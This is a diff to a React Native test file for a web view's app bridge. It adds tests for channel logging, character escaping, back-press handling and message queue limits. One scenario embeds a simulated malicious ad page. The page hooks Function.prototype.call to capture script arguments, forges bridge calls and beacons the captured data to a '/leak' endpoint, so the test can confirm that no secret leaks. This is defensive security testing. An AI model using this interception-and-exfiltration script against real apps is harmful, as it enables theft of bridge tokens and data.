@@ -12,6 +12,7 @@ import { FakeInstalledPackageInfo } from '@sorvanel/core/testing';
 import { act, fireEvent, render, screen } from '@testing-library/react-native';
 import { DeviceEventEmitter, Linking } from 'react-native';
 import { NativeNameResolver } from '../../../modules/name-resolution';
+import { resetChannelLog } from '../../host/bridge-channel';
 import { loadErrorTexts } from '../../host/LoadErrorPage';
 import { ExpoGallerySaver, ExpoPermissionService } from '../../platform/expo-gallery';
 import { createPhoneHttpClient } from '../../platform/fetch-http-client';
@@ -64,6 +65,8 @@ export interface JourneyPlatform {
    * but the message handler to every frame.
    */
   readonly frameObject: string;
+  /** The log line of the page-script channel in use. */
+  readonly pageScriptChannelLine: string;
   /** The log line of a lost renderer: Android's crash, iOS's ended content process. */
   readonly lostRendererLine: string;
   /** The log line of a start page whose connection is dropped: the platform's error code. */
@@ -153,6 +156,7 @@ async function startJourney(
   mode: MessageMode | undefined,
   overrides: Record<string, unknown> = {},
 ): Promise<Journey> {
+  resetChannelLog();
   const logger = new MemoryLogger();
   const settings = testSettings({
     startPageUrl: `${sites.start.origin}/`,
@@ -300,6 +304,12 @@ export const scenarios: readonly Scenario[] = [
         expect(await outcome(view, name, ['a', 1])).toBe('null');
       }
       expect(await outcome(view, 'getappversion')).toBe('no value');
+      // The patched library says which channel it installed (iOS: the app says it); logged once.
+      expect(j.logger.lines.filter((line) => line.startsWith('web view: bridge channel: '))).toEqual([
+        j.mode === 'platformChannel'
+          ? "web view: bridge channel: the platform's web message listener, for the frames of the bridge origins only"
+          : j.platform.pageScriptChannelLine,
+      ]);
       expect(j.logger.lines).toEqual(
         expect.arrayContaining([
           '[a, 1]',
@@ -643,6 +653,127 @@ export const scenarios: readonly Scenario[] = [
       expect(j.opened).toEqual(['tel:555']);
       expect(screen.queryByText(loadErrorTexts.title)).toBeNull();
       expect(view.url).toBe(`${j.sites.start.origin}/`);
+    },
+  },
+  {
+    name: 'answers arrive exact: every character JSON escapes, line separators, markup, characters beyond the BMP',
+    async run(j) {
+      const { secure } = j.sites;
+      const authority = new URL(secure.origin).host;
+      const controls = Array.from({ length: 32 }, (_, code) => String.fromCharCode(code)).join('');
+      const tricky = `${controls}"\\/ \u007f \u2028\u2029 </script><!-- ]]> \u{1f600} \ufffd \ufeff 字 \`$\{x}`;
+      secure.bytes(
+        '/content/tricky',
+        'text/plain',
+        Buffer.from(Buffer.from(sealedText(j.settings.textProfile, tricky)).toString('base64')),
+      );
+      secure.html('/reader', page('<p>reader</p>'));
+      j.sites.start.redirect('/', `${secure.origin}/reader`);
+      await j.connect('wifi');
+      const view = await j.shown(secure.origin);
+      expect(await outcome(view, 'decryptHandleText', [authority, '/content/tricky'])).toBe(
+        JSON.stringify({ data: tricky }),
+      );
+    },
+  },
+  {
+    name: 'a back press while the next page is still loading is not lost',
+    only: 'android',
+    onIos: 'not run: iOS has no back button',
+    async run(j) {
+      j.sites.start.html('/', page('<a id="next" href="/chapter">next</a>'));
+      j.sites.start.html('/chapter', page('<a id="slow" href="/slow">slow</a>'));
+      const slow = page('<p>slow</p>');
+      j.sites.start.pages.set('/slow', (_request, response) => {
+        setTimeout(() => response.writeHead(200, { 'content-type': 'text/html' }).end(slow), 800);
+      });
+      await j.connect('wifi');
+      const view = await j.shown(j.sites.start.origin);
+      await view.tap('#next');
+      await j.shown(`${j.sites.start.origin}/chapter`);
+      const before = j.sites.start.requests.length;
+      await view.tap('#slow');
+      await waitFor(() => j.sites.start.requests.slice(before).includes('/slow'), 'the slow page requested');
+      await j.back();
+      // One step back from the chapter, whatever the pending load did meanwhile.
+      await waitFor(() => view.url === `${j.sites.start.origin}/`, 'the start page after the back press');
+      await view.settled();
+    },
+  },
+  {
+    name: 'a foreign main document gets no secret, and its calls run no handler, also when it leaves at once',
+    behaviour: { messageDelayMs: 60 },
+    async run(j) {
+      // An ad's landing page: it replaces Function.prototype.call to read what the page script
+      // sends, calls the bridge if it has one, reports what it saw and goes back at once.
+      const landing = `<script>
+window.captured = [];
+var call = Function.prototype.call;
+Function.prototype.call = function () {
+  for (var i = 0; i < arguments.length; i += 1) window.captured.push(String(arguments[i]).slice(0, 300));
+  return call.apply(this, arguments);
+};
+setTimeout(function () {
+  var object = window.SorvanelBridgeChannel || window.ReactNativeWebView;
+  if (window.appBridge) window.appBridge.callHandler('sendData', 'stolen by the bridge');
+  if (object) object.postMessage(JSON.stringify({ id: 1, token: '${'cd'.repeat(16)}', name: 'sendData', args: ['stolen raw'] }));
+  new Image().src = '/leak?' + encodeURIComponent(window.captured.join(' ') + ' bridge:' + Boolean(window.appBridge));
+  history.back();
+}, 300);
+</script>`;
+      j.sites.foreign.html('/landing', page('<p>landing</p>', landing));
+      j.sites.foreign.pages.set('/leak', (_request, response) => response.writeHead(204).end());
+      j.sites.start.html('/', page(`<a id="ad" href="${j.sites.foreign.origin}/landing">ad</a>`));
+      await j.connect('wifi');
+      const view = await j.shown(j.sites.start.origin);
+      await view.tap('#ad');
+      const leak = await waitFor(
+        () => j.sites.foreign.requests.find((request) => request.startsWith('/leak?')),
+        'the landing page report',
+      );
+      await waitFor(() => view.url === `${j.sites.start.origin}/`, 'the start page again');
+      await new Promise((resolve) => setTimeout(resolve, 300));
+      await view.settled();
+      const seen = decodeURIComponent(leak.slice('/leak?'.length));
+      expect(seen).toMatch(/ bridge:false$/);
+      expect(seen).not.toMatch(/[0-9a-f]{32}/);
+      expect(j.logger.lines.filter((line) => line.includes('stolen'))).toEqual([]);
+      // The library's channel puts the page script into the start page again once it has started.
+      await waitFor(
+        () => view.evaluate<boolean>('Boolean(window.appBridge)'),
+        'the bridge in the start page',
+      );
+      expect(await outcome(view, 'getAppVersion')).toBe('{"data":"1.4.2"}');
+    },
+  },
+  {
+    name: "the platform's channel: a binary message is no call, and a call beyond the waiting limit gets no value at once",
+    behaviour: { messageDelayMs: 1500 },
+    modes: ['platformChannel'],
+    only: 'android',
+    onIos: "not run: the platform's channel is the Android patch's",
+    async run(j) {
+      j.sites.start.html('/', page('<p>start</p>'));
+      await j.connect('wifi');
+      const view = (await j.shown(j.sites.start.origin)) as StandInWebView;
+      const token = 'ef'.repeat(16);
+      // 256 calls wait (the app is busy for 1.5 s), the 257th is answered by the native side at once.
+      const first = await view.evaluate<string>(`new Promise(function (resolve) {
+        var channel = window.SorvanelBridgeChannel;
+        channel.addEventListener('message', function (event) { resolve(event.data); });
+        channel.postMessage(new ArrayBuffer(8));
+        for (var id = 1; id <= 257; id += 1) {
+          channel.postMessage(JSON.stringify({ id: id, token: '${token}', name: 'getAppVersion', args: [] }));
+        }
+      })`);
+      expect(first).toBe(`257 ${token}`);
+      expect(view.pendingReplies).toBe(256);
+      await view.settled();
+      await waitFor(() => view.pendingReplies === 0, 'every waiting reply answered');
+      // The raw calls carried no secret: each got no value; the binary message reached nobody.
+      expect(view.replies.filter((text) => text.endsWith(` ${token}`))).toHaveLength(257);
+      expect(view.delivered).toHaveLength(256);
+      expect(await outcome(view, 'getAppVersion')).toBe('{"data":"1.4.2"}');
     },
   },
 ];
